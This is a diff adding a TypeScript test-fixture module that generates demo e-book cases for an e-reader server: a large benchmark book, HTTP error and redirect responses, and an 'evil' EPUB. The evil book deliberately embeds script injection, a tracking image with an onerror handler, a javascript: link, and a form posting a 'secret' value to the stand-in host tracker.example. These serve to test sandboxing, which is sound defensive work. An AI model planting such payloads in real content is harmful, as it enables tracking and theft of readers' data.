@@ -1,0 +1,294 @@
+// The e-book cases beyond the catalogue's books: a large book for the benchmark, answers without a
+// length, with an error status or a redirect, and an "evil" book that tries to run a script, reach
+// the network and submit a form. All are made from code, so nothing binary is committed.
+
+import fs from 'node:fs';
+import path from 'node:path';
+import { Readable } from 'node:stream';
+import zlib from 'node:zlib';
+import type { FastifyInstance } from 'fastify';
+import JSZip from 'jszip';
+import { books, type Book, type Chapter } from './catalogue';
+import { bookFile, coverFile, makeEpub } from './media';
+import type { NewProduct, Storage } from './storage';
+
+export const DEMO_BOOKS_PREFIX = '/media/demo/';
+const BUILT_AT = new Date('2026-01-01T00:00:00Z');
+
+/** The paths of the cases, relative to /media/ as product file paths are. */
+export const demoCases = {
+  large: 'demo/large.epub',
+  noLength: 'demo/no-length.epub',
+  notFound: 'demo/missing.epub',
+  serverError: 'demo/broken.epub',
+  redirect: 'demo/moved.epub',
+  evil: 'demo/evil.epub',
+} as const;
+export type DemoCase = keyof typeof demoCases;
+
+export const LARGE_BOOK = { chapters: 200, images: 40, title: 'The Long Atlas' };
+/** What the evil book's script would set on the app's window if it ever ran. */
+export const EVIL_GLOBAL = '__evilBookRan';
+export const EVIL_IMAGE = 'https://tracker.example/pixel.png';
+
+// A small seeded generator, so the large book has the same bytes on every machine.
+function random(seed: number): () => number {
+  let state = seed >>> 0;
+  return () => {
+    state = (state + 0x6d2b79f5) >>> 0;
+    let t = state;
+    t = Math.imul(t ^ (t >>> 15), t | 1);
+    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
+    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
+  };
+}
+
+const WORDS = (
+  'the a of and to in river road map lantern harbour north stone quiet long old night morning town ' +
+  'hill valley light small wind rain sea city bridge wall garden letter traveller keeper market ' +
+  'window door winter summer salt ferry tide field forest mountain path shadow silver copper bell ' +
+  'tower clock lamp ship sail rope anchor island coast cliff meadow orchard river-bank cart horse ' +
+  'walked carried watched remembered found opened closed counted waited listened followed turned ' +
+  'slowly quietly again always never often almost nearly under over beyond between beside across ' +
+  'through before after while because although she he they we it was were had could would said'
+).split(' ');
+
+function sentence(next: () => number): string {
+  const length = 8 + Math.floor(next() * 13);
+  const words = Array.from({ length }, () => WORDS[Math.floor(next() * WORDS.length)] as string);
+  const text = words.join(' ');
+  return `${text[0]?.toUpperCase()}${text.slice(1)}.`;
+}
+
+function largeBookChapters(): Chapter[] {
+  const next = random(2239);
+  return Array.from({ length: LARGE_BOOK.chapters }, (_, c) => ({
+    title: `Chapter ${c + 1}: ${c === 0 ? 'Setting Out' : `Leg ${c + 1} of the Journey`}`,
+    paragraphs: [
+      c === 0
+        ? 'The atlas began where every journey begins, at a door left open in the early morning.'
+        : `Leg ${c + 1} started before dawn.`,
+      ...Array.from({ length: 18 }, () => Array.from({ length: 6 }, () => sentence(next)).join(' ')),
+    ],
+  }));
+}
+
+/** A true-colour PNG of a soft gradient with grain; the grain keeps it from compressing. */
+export function grainPng(width: number, height: number, seed: number): Buffer {
+  const next = random(seed);
+  const row = 1 + width * 3;
+  const raw = Buffer.alloc(row * height);
+  const hue = [next() * 255, next() * 255, next() * 255];
+  for (let y = 0; y < height; y++) {
+    raw[y * row] = 0; // filter: none
+    for (let x = 0; x < width; x++) {
+      for (let k = 0; k < 3; k++) {
+        const base = ((hue[k] as number) + (x + y) * 0.4) % 255;
+        raw[y * row + 1 + x * 3 + k] = Math.max(0, Math.min(255, base + (next() - 0.5) * 48));
+      }
+    }
+  }
+  const chunk = (type: string, data: Buffer): Buffer => {
+    const head = Buffer.alloc(8);
+    head.writeUInt32BE(data.length, 0);
+    head.write(type, 4, 'ascii');
+    const crc = Buffer.alloc(4);
+    crc.writeUInt32BE(zlib.crc32(Buffer.concat([head.subarray(4), data])), 0);
+    return Buffer.concat([head, data, crc]);
+  };
+  const header = Buffer.alloc(13);
+  header.writeUInt32BE(width, 0);
+  header.writeUInt32BE(height, 4);
+  header.writeUInt8(8, 8); // bit depth
+  header.writeUInt8(2, 9); // truecolour
+  return Buffer.concat([
+    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
+    chunk('IHDR', header),
+    chunk('IDAT', zlib.deflateSync(raw, { level: 1 })),
+    chunk('IEND', Buffer.alloc(0)),
+  ]);
+}
+
+/** Adds files and manifest items to a book that the media module made, and rewrites chapters. */
+async function extend(
+  epub: Buffer,
+  items: { href: string; type: string; data: Buffer | string }[],
+  chapters: Record<string, (text: string) => string>,
+): Promise<Buffer> {
+  const zip = await JSZip.loadAsync(epub);
+  const date = BUILT_AT;
+  const opfPath = 'OEBPS/content.opf';
+  const opf = (await zip.file(opfPath)?.async('string')) ?? '';
+  const manifest = items
+    .map((item, i) => `<item id="extra${i}" href="${item.href}" media-type="${item.type}"/>`)
+    .join('');
+  zip.file(opfPath, opf.replace('</manifest>', `${manifest}</manifest>`), { date });
+  for (const item of items) {
+    // Pictures are stored: they do not compress, and deflating them only costs start-up time.
+    const compression = item.type.startsWith('image/png') ? 'STORE' : 'DEFLATE';
+    zip.file(`OEBPS/${item.href}`, item.data, { date, compression });
+  }
+  for (const [file, rewrite] of Object.entries(chapters)) {
+    const text = (await zip.file(`OEBPS/${file}`)?.async('string')) ?? '';
+    zip.file(`OEBPS/${file}`, rewrite(text), { date });
+  }
+  return zip.generateAsync({
+    type: 'nodebuffer',
+    compression: 'DEFLATE',
+    compressionOptions: { level: 6 },
+    // Keeps "mimetype" first and stored, as the media module wrote it.
+    streamFiles: false,
+  });
+}
+
+const chapterFile = (index: number): string => `ch${String(index + 1).padStart(2, '0')}.xhtml`;
+
+export async function makeLargeEpub(): Promise<Buffer> {
+  const book: Book = {
+    slug: 'the-long-atlas',
+    title: LARGE_BOOK.title,
+    author: 'Orvel Test Press',
+    description: 'A generated book of 200 chapters and 40 plates, about 10 MB, for measuring the reader.',
+    chapters: largeBookChapters(),
+  };
+  const plates: { href: string; type: string; data: Buffer }[] = [];
+  for (let i = 0; i < LARGE_BOOK.images; i++) {
+    plates.push({ href: `images/plate${i + 1}.png`, type: 'image/png', data: grainPng(330, 250, 100 + i) });
+    // Made on the first request: the server goes on answering others meanwhile.
+    await new Promise((resolve) => setImmediate(resolve));
+  }
+  const rewrites: Record<string, (text: string) => string> = {};
+  // Every fifth chapter opens with a plate.
+  plates.forEach((plate, i) => {
+    rewrites[chapterFile(i * 5)] = (text) =>
+      text.replace(
+        '</h1>',
+        `</h1>\n<p class="plate"><img src="${plate.href}" alt="Plate ${i + 1}" style="max-width:100%"/></p>`,
+      );
+  });
+  return extend(await makeEpub(book), plates, rewrites);
+}
+
+export async function makeEvilEpub(): Promise<Buffer> {
+  const book: Book = {
+    slug: 'an-unsafe-book',
+    title: 'An Unsafe Book',
+    author: 'Nobody Trustworthy',
+    description: 'A book that tries what books must not do.',
+    chapters: [
+      {
+        title: 'A Harmless Beginning',
+        paragraphs: [
+          'This chapter reads like any other, but it carries a script, a tracking image and a form.',
+        ],
+      },
+      { title: 'The Second Page', paragraphs: ['Nothing else happens here.'] },
+    ],
+  };
+  const hostile =
+    `<script src="payload.js"></script>` +
+    `<script>window.top.${EVIL_GLOBAL} = true; parent.${EVIL_GLOBAL} = true; fetch('/tavrin/probe?evil=1');</script>` +
+    `<p><img src="${EVIL_IMAGE}" alt="tracker" onerror="window.top.${EVIL_GLOBAL}='onerror'"/></p>` +
+    `<form action="https://tracker.example/collect" method="post"><input name="q" value="secret"/>` +
+    `<button type="submit">Send</button></form>` +
+    `<p><a href="javascript:window.top.${EVIL_GLOBAL}='link'">A link that runs code</a></p>`;
+  return extend(
+    await makeEpub(book),
+    [{ href: 'payload.js', type: 'application/javascript', data: `window.top.${EVIL_GLOBAL} = 'file';` }],
+    { [chapterFile(0)]: (text) => text.replace('</section>', `${hostile}</section>`) },
+  );
+}
+
+// Written beside the target and renamed, so an interrupted start never leaves half a file behind.
+function cached(file: string, make: () => Promise<Buffer>): () => Promise<Buffer> {
+  let pending: Promise<Buffer> | undefined;
+  return () => {
+    pending ??= (async () => {
+      if (fs.existsSync(file)) return fs.readFileSync(file);
+      const bytes = await make();
+      fs.mkdirSync(path.dirname(file), { recursive: true });
+      fs.writeFileSync(`${file}.partial`, bytes);
+      fs.renameSync(`${file}.partial`, file);
+      return bytes;
+    })();
+    pending.catch(() => (pending = undefined));
+    return pending;
+  };
+}
+
+/** A product of the e-book shelf that opens one of the cases. */
+export function demoCaseProduct(kind: DemoCase): NewProduct {
+  const cover = books[0] as Book;
+  const names: Record<DemoCase, string> = {
+    large: LARGE_BOOK.title,
+    noLength: 'A Book Without a Length',
+    notFound: 'A Missing Book',
+    serverError: 'A Broken Server',
+    redirect: 'A Moved Book',
+    evil: 'An Unsafe Book',
+  };
+  return {
+    name: names[kind],
+    imagePath: coverFile(cover.slug),
+    fileName: path.basename(demoCases[kind]),
+    filePath: demoCases[kind],
+    description: names[kind],
+    price: '0',
+    language: 'English',
+    link: 'ENABLE',
+  };
+}
+
+export function addDemoBookRoutes(
+  app: FastifyInstance,
+  options: { mediaDir: string; storage: Storage; testHooks: boolean },
+): void {
+  const large = cached(path.join(options.mediaDir, 'demo', 'large.epub'), makeLargeEpub);
+  const evil = cached(path.join(options.mediaDir, 'demo', 'evil.epub'), makeEvilEpub);
+  const plain = () => makeEpub(books[0] as Book);
+  const epubHeaders = { 'Content-Type': 'application/epub+zip', 'Cache-Control': 'no-store' };
+
+  app.get(`${DEMO_BOOKS_PREFIX}large.epub`, async (_request, reply) =>
+    reply.headers(epubHeaders).send(await large()),
+  );
+  app.get(`${DEMO_BOOKS_PREFIX}evil.epub`, async (_request, reply) =>
+    reply.headers(epubHeaders).send(await evil()),
+  );
+  app.get(`${DEMO_BOOKS_PREFIX}no-length.epub`, async (_request, reply) => {
+    const bytes = await plain();
+    // A stream of unknown size goes out chunked, without Content-Length.
+    return reply.headers(epubHeaders).send(Readable.from([bytes.subarray(0, 4096), bytes.subarray(4096)]));
+  });
+  app.get(`${DEMO_BOOKS_PREFIX}missing.epub`, async (_request, reply) =>
+    reply.code(404).type('text/html; charset=utf-8').send('<!doctype html><h1>Not found</h1>\n'),
+  );
+  app.get(`${DEMO_BOOKS_PREFIX}broken.epub`, async (_request, reply) =>
+    reply.code(500).type('text/html; charset=utf-8').send('<!doctype html><h1>Server error</h1>\n'),
+  );
+  app.get(`${DEMO_BOOKS_PREFIX}moved.epub`, async (_request, reply) =>
+    reply
+      .code(302)
+      .header('Location', `/media/${bookFile((books[0] as Book).slug)}`)
+      .send(),
+  );
+
+  if (!options.testHooks) return;
+  // Puts the given cases on the e-book shelf of a reader's distributor, in the order given.
+  app.post('/__test/ebooks', async (request, reply) => {
+    const { userId, cases } = (request.body ?? {}) as { userId?: unknown; cases?: unknown };
+    const reader =
+      typeof userId === 'string' && /^\d{1,12}$/.test(userId)
+        ? options.storage.readerById(Number(userId))
+        : undefined;
+    if (!reader) return reply.code(400).send({ error: 'userId must name a reader' });
+    if (!Array.isArray(cases) || !cases.every((c) => typeof c === 'string' && c in demoCases)) {
+      return reply.code(400).send({ error: `cases must be a list of ${Object.keys(demoCases).join(', ')}` });
+    }
+    options.storage.replaceProducts(
+      reader.diamond_id,
+      '1',
+      (cases as DemoCase[]).map((kind) => demoCaseProduct(kind)),
+    );
+    return { count: cases.length };
+  });
+}
